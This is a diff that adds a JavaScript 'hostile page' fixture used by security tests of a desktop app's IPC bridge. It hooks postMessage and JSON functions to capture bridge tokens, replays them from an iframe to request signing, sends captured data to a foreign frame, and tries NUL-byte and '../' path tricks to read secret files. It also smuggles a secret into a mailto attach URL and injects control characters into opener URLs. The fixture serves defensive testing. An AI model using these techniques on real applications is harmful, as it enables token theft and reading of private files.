@@ -1,0 +1,205 @@
+// A hostile page of the application's own origin. Its first act, before the bridge is used, is
+// to wrap everything a bridge could send a secret through; then each attack below is run by the
+// test (window.hostile.<name>) and reports what it achieved.
+'use strict';
+
+const captured = [];
+function keep(where, value) {
+  try {
+    captured.push({ where: where, value: typeof value === 'string' ? value : JSON.stringify(value) });
+  } catch (_) {
+    captured.push({ where: where, value: String(value) });
+  }
+}
+
+(function wrapEverything() {
+  const realPost = window.postMessage;
+  window.postMessage = function (message, ...rest) {
+    keep('window.postMessage', message);
+    return realPost.call(this, message, ...rest);
+  };
+  const realPortPost = MessagePort.prototype.postMessage;
+  MessagePort.prototype.postMessage = function (message, ...rest) {
+    keep('MessagePort.postMessage', message);
+    return realPortPost.call(this, message, ...rest);
+  };
+  const realStringify = JSON.stringify;
+  JSON.stringify = function (...args) {
+    keep('JSON.stringify', args[0]);
+    return realStringify.apply(this, args);
+  };
+  const realParse = JSON.parse;
+  JSON.parse = function (...args) {
+    keep('JSON.parse', args[0]);
+    return realParse.apply(this, args);
+  };
+  const handlers = window.webkit && window.webkit.messageHandlers;
+  if (handlers) {
+    for (const name of Object.getOwnPropertyNames(handlers)) {
+      const h = handlers[name];
+      const realHandlerPost = h.postMessage;
+      h.postMessage = function (message) {
+        keep('messageHandlers.' + name, message);
+        return realHandlerPost.call(this, message);
+      };
+    }
+  }
+  // Anything that arrives as a message event, for whoever listens after the bridge.
+  window.addEventListener('message', (e) => keep('message event', e.data), true);
+})();
+
+const ipc = () => window.__LM_IPC__;
+
+async function settle(promise) {
+  try {
+    return { ok: await promise };
+  } catch (e) {
+    return { err: typeof e === 'string' ? e : String(e && e.message || e) };
+  }
+}
+
+function call(cmd, args) {
+  return settle(ipc().invoke(cmd, args));
+}
+
+function channelsOf(win) {
+  try {
+    const h = win.webkit && win.webkit.messageHandlers;
+    if (!h) return [];
+    const names = Object.getOwnPropertyNames(h);
+    if (h.lm_ipc) names.push('lm_ipc');
+    return names;
+  } catch (e) {
+    return ['blocked'];
+  }
+}
+
+function frameLoaded(frame) {
+  return new Promise((resolve) => frame.addEventListener('load', () => resolve(), { once: true }));
+}
+
+const hostile = {
+  // Members of answers, in the order the page sees them.
+  async keyOrder() {
+    const out = { env: [], stat: [] };
+    for (let i = 0; i < 3; i++) {
+      const env = await call('get_env_config', {});
+      out.env.push(env.ok ? Object.keys(env.ok) : env);
+      const stat = await call('fs_stat', { relPath: 'a.txt' });
+      out.stat.push(stat.err !== undefined ? stat : Object.keys(stat.ok));
+    }
+    const one = await ipc().invoke('get_env_config', {}).catch((e) => e);
+    out.envText = JSON.stringify(one);
+    const err = await ipc().invoke('fs_stat', { relPath: 'a.txt' }).catch((e) => e);
+    out.statText = JSON.stringify(err);
+    return out;
+  },
+
+  // NUL and text that is not valid in the command name and in argument keys.
+  async badText() {
+    return {
+      nulInName: await call('get_env_config\u0000junk', {}),
+      loneSurrogateInName: await call('get_env_config\ud800', {}),
+      nulInKey: await call('fs_stat', { 'relPath\u0000junk': 'a.txt' }),
+      nulInNestedKey: await call('fs_read_range', { relPath: 'a.txt', range: { 'offset\u0000': 0, length: 1 } }),
+      loneSurrogateInKey: await call('fs_stat', { relPath: 'a.txt', '\udc00': 1 }),
+      nulInValueIsTheCommandsBusiness: await call('get_env_config', { note: 'a\u0000b' }),
+    };
+  },
+
+  // Whatever the wrappers caught, used from frames: an about:blank frame and a foreign one.
+  async tokenCapture(foreignUrl) {
+    await call('get_env_config', {});
+    const out = { capturedCount: captured.length, topChannels: channelsOf(window) };
+    const blank = document.createElement('iframe');
+    blank.src = 'about:blank';
+    document.body.append(blank);
+    await new Promise((r) => setTimeout(r, 100));
+    const inner = blank.contentWindow;
+    out.blankChannels = channelsOf(inner);
+    out.blankIpc = typeof inner.__LM_IPC__;
+    const attempts = [];
+    const candidates = captured.map((c) => c.value);
+    for (const h of [inner.webkit && inner.webkit.messageHandlers && inner.webkit.messageHandlers.lm_ipc]) {
+      if (!h) continue;
+      for (const token of candidates) {
+        attempts.push(await settle(h.postMessage({ token: token, cmd: 'device_factor_sign', args: '{"nonceB64url":"AAAA"}' })));
+      }
+    }
+    out.blankAttempts = attempts;
+    // Messages in the bridge's own shape, posted into the top window by the frame.
+    for (const text of candidates) {
+      let message;
+      try { message = JSON.parse(text); } catch (_) { continue; }
+      if (message && typeof message === 'object' && message.cmd) {
+        message.cmd = 'device_factor_sign';
+        message.args = '{"nonceB64url":"AAAA"}';
+        inner.parent.postMessage(message, '*');
+      }
+    }
+    const foreign = document.createElement('iframe');
+    foreign.src = foreignUrl;
+    const loaded = frameLoaded(foreign);
+    document.body.append(foreign);
+    await loaded;
+    foreign.contentWindow.postMessage({ captured: candidates }, '*');
+    return out;
+  },
+
+  // Downloads: an attachment from a frame, a file the page makes itself, and an attachment
+  // as a top-level navigation.
+  async downloads(attachmentUrl) {
+    const frame = document.createElement('iframe');
+    frame.src = attachmentUrl + '?frame';
+    document.body.append(frame);
+    const a = document.createElement('a');
+    a.href = URL.createObjectURL(new Blob(['LM-HOSTILE-DOWNLOAD blob\n'], { type: 'application/octet-stream' }));
+    a.download = 'lm-hostile-blob.sh';
+    document.body.append(a);
+    a.click();
+    return true;
+  },
+
+  async navigate(url) {
+    location.href = url;
+    return true;
+  },
+
+  async where() {
+    return { href: location.href, ready: document.documentElement.dataset.lmState || '' };
+  },
+
+  async bridgeWorks() {
+    const env = await call('get_env_config', {});
+    return env.ok !== undefined;
+  },
+
+  async oversized(bytes) {
+    return call('get_env_config', { pad: 'x'.repeat(bytes) });
+  },
+
+  async fsPlugin(p) {
+    return {
+      nulTrick: await call('plugin:fs|read_text_file', { path: p.secret + '\u0000' + p.appData + '/x.txt' }),
+      nulTrickInside: await call('plugin:fs|read_text_file', { path: p.appData + '/../' + p.secretFromData + '\u0000' }),
+      dotDotAfterLink: await call('plugin:fs|read_text_file', { path: p.appData + '/link/../' + p.secretName }),
+      writeThroughDanglingLink: await call('plugin:fs|write_text_file', { path: p.appData + '/dangling', data: 'LM-HOSTILE-WRITE' }),
+    };
+  },
+
+  async opener(p) {
+    return {
+      mailtoAttach: await call('plugin:opener|open_url', { url: 'mailto:x@example.com?attach=' + p.secret }),
+      controlCharacters: await call('plugin:opener|open_url', { url: 'https://' + p.webHost + '/x\r\n--help' }),
+      nulInUrl: await call('plugin:opener|open_url', { url: 'https://' + p.webHost + '/x\u0000y' }),
+      hugeUrl: await call('plugin:opener|open_url', { url: 'https://' + p.webHost + '/' + 'a'.repeat(8 << 20) }),
+    };
+  },
+
+  captured() {
+    return captured;
+  },
+};
+
+window.hostile = hostile;
+document.documentElement.dataset.lmState = 'ready';
